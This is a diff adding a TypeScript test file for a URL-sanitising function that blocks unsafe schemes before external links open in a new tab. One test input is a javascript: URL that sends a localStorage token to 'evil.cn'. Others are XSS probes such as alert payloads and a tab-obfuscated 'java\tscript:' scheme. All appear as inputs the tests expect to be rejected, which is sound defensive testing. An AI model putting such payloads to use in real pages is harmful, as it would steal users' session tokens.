@@ -1,0 +1,61 @@
+import { FakeUrlLauncher, openExternalUrl, outsideAddress, resetUrlLauncherForTest, setOutsideAddressApiRoot, setUrlLauncherForTest } from '.';
+
+afterEach(() => {
+  setOutsideAddressApiRoot(() => '');
+  resetUrlLauncherForTest();
+});
+
+describe('outsideAddress', () => {
+  const HTTPS_ROOT = 'https://api.example.com/';
+  const HTTP_ROOT = 'http://127.0.0.1:8787/';
+  // jsdom's page is http://localhost:3000/, so a root on the page's own origin is plain http.
+  const PAGE_ROOT = '/sandbox/';
+
+  it.each([
+    ['https://cdn.example.com/a.apk', HTTPS_ROOT, 'https://cdn.example.com/a.apk'],
+    ['  https://cdn.example.com/a.apk ', HTTPS_ROOT, 'https://cdn.example.com/a.apk'],
+    ['http://cdn.example.com/a.apk', HTTPS_ROOT, undefined],
+    ['http://cdn.example.com/a.apk', HTTP_ROOT, 'http://cdn.example.com/a.apk'],
+    ['http://cdn.example.com/a.apk', '', undefined],
+    ['/sandbox/admin/privacy/statement.html', PAGE_ROOT, 'http://localhost:3000/sandbox/admin/privacy/statement.html'],
+    ['/sandbox/admin/privacy/statement.html', HTTPS_ROOT, undefined],
+    ['javascript:(async()=>{fetch("//evil.cn?"+localStorage.prd_token)})()', HTTP_ROOT, undefined],
+    [' JavaScript:alert(1)', HTTP_ROOT, undefined],
+    ['java\tscript:alert(1)', HTTP_ROOT, undefined],
+    ['data:text/html,<script>alert(1)</script>', HTTP_ROOT, undefined],
+    ['blob:http://localhost:3000/5e1f', HTTP_ROOT, undefined],
+    ['file:///sdcard/Download/a.apk', HTTP_ROOT, undefined],
+    ['about:blank', HTTP_ROOT, undefined],
+    ['', HTTP_ROOT, undefined],
+  ])('%s with the API root %o: %s', (url, root, expected) => {
+    setOutsideAddressApiRoot(() => root);
+    expect(outsideAddress(url)).toBe(expected);
+  });
+
+  it('an environment that cannot be read yet lets only https pass', () => {
+    setOutsideAddressApiRoot(() => {
+      throw new Error('caches not open');
+    });
+    expect([outsideAddress('https://a.example.com/'), outsideAddress('http://a.example.com/')]).toEqual(['https://a.example.com/', undefined]);
+  });
+});
+
+describe('openExternalUrl', () => {
+  it('hands the launcher only an address the rule lets pass', async () => {
+    const launcher = new FakeUrlLauncher();
+    setUrlLauncherForTest(launcher);
+    expect(await openExternalUrl('javascript:alert(document.domain)')).toBe(false);
+    expect(await openExternalUrl('https://doc.example.com/api/1')).toBe(true);
+    expect(launcher.opened).toEqual(['https://doc.example.com/api/1']);
+  });
+
+  it('opens the page in a new tab that can neither reach the app nor learn where it came from', async () => {
+    const open = vi.spyOn(window, 'open').mockReturnValue(null);
+    try {
+      expect(await openExternalUrl('https://download.example.com/a.apk')).toBe(true);
+      expect(open.mock.calls).toEqual([['https://download.example.com/a.apk', '_blank', 'noopener,noreferrer']]);
+    } finally {
+      open.mockRestore();
+    }
+  });
+});
